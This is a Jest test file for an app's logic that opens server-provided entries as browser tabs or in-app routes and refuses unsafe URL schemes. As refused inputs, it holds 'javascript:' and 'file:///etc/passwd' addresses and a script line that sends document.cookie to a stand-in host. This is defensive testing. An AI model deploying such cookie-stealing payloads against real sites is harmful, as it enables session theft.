/*
 * Checks where a server entry leads, with navigation and the browser tab mocked so that only the
 * decision is exercised. Each table row is opened twice, on top of the current page and from the
 * side menu, and the recorded calls are turned into short lines to compare. The later cases cover
 * the logging of refused addresses and the address test by itself.
 */
import { openBrowserTab } from '../platform/browser';
import { clearToHome, clearToHomeThenOpen, openRoute } from '../routes/navigation';
import { theme } from '../theme';
import { isWebAddress, openServerEntry, type ServerEntry } from './openEntry';

jest.mock('../platform/browser', () => ({ openBrowserTab: jest.fn(async () => {}) }));
jest.mock('../routes/navigation', () => ({
  openRoute: jest.fn(),
  clearToHome: jest.fn(),
  clearToHomeThenOpen: jest.fn(),
}));

let log: jest.SpyInstance;
beforeEach(() => {
  // Recorded calls are cleared while the factories' implementations stay, so `openBrowserTab` goes
  // on returning a promise.
  jest.clearAllMocks();
  log = jest.spyOn(console, 'log').mockImplementation(() => {});
});
afterEach(() => log.mockRestore());

/** What a tap did, as one line: on top of the current page, and from the side menu (over a fresh home). */
function opened(entry: ServerEntry, fromFreshHome: boolean): string[] {
  // Nothing needs awaiting: `openWebAddress` runs synchronously up to its first await, so the
  // browser call is already recorded when this returns.
  openServerEntry(entry, { fromFreshHome });
  // The lines are grouped by mock in this fixed order, not by the time of the calls.
  const calls = [
    ...(clearToHome as jest.Mock).mock.calls.map(() => 'home'),
    ...(clearToHomeThenOpen as jest.Mock).mock.calls.map(([name]) => `home+${name}`),
    ...(openRoute as jest.Mock).mock.calls.map(([name]) => `route ${name}`),
    ...(openBrowserTab as jest.Mock).mock.calls.map(([url]) => `tab ${url}`),
  ];
  // Each row calls this helper twice in one test, so the first result must not leak into the
  // second.
  jest.clearAllMocks();
  return calls;
}

describe('opening what the server points at', () => {
  // The last two columns are the calls expected on top of the page and from the side menu. A
  // non-empty address wins over the page even when it is refused: the 'javascript:' entry with
  // page 'tv' opens nothing on top, and from the menu only clears to home.
  it.each<[string, ServerEntry, string[], string[]]>([
    [
      'a web address',
      { url: 'https://santuario.example/doe', page: 'doar' },
      ['tab https://santuario.example/doe'],
      ['home', 'tab https://santuario.example/doe'],
    ],
    ['a page', { url: '', page: 'tv' }, ['route /tv'], ['home+/tv']],
    ['a page, no address at all', { page: 'novena' }, ['route /novena'], ['home+/novena']],
    ['an empty page name (the error page)', { url: '', page: '' }, ['route /'], ['home+/']],
    ['neither address nor page', {}, [], ['home']],
    ['a "javascript:" address', { url: 'javascript:alert(1)', page: 'tv' }, [], ['home']],
    ['a "file:" address', { url: 'file:///etc/passwd', page: 'tv' }, [], ['home']],
  ])('%s', (_case, entry, onTop, fromMenu) => {
    expect(opened(entry, false)).toEqual(onTop);
    expect(opened(entry, true)).toEqual(fromMenu);
  });

  it('opens the tab in the primary colour, and a refused address logs only its scheme', () => {
    // The spaces around this address must be gone by the time it reaches the tab.
    openServerEntry({ url: ' https://santuario.example ' });
    expect(openBrowserTab).toHaveBeenCalledWith('https://santuario.example', { toolbarColor: theme.primary });
    openServerEntry({ url: 'javascript:fetch("https://x.example/?c="+document.cookie)' });
    expect(log).toHaveBeenCalledWith(expect.stringContaining('(javascript:)'));
    // All logged arguments are joined into one text, so no part of the script may show up in any
    // console line.
    expect(log.mock.calls.flat().join(' ')).not.toContain('cookie');
  });

  // `isWebAddress` itself does not trim: it wants http or https in either case, at least one host
  // character, and no white space anywhere.
  it.each([
    ['https://santuario.example/a?b=1#c', true],
    ['HTTP://127.0.0.1:8080/x', true],
    ['https://', false],
    ['https:// host.example', false],
    ['https://host.example/com espaco', false],
    ['ftp://host.example', false],
    ['javascript:alert(1)', false],
    [42, false],
  ])('isWebAddress(%p) is %p', (url, expected) => {
    expect(isWebAddress(url)).toBe(expected);
  });
});
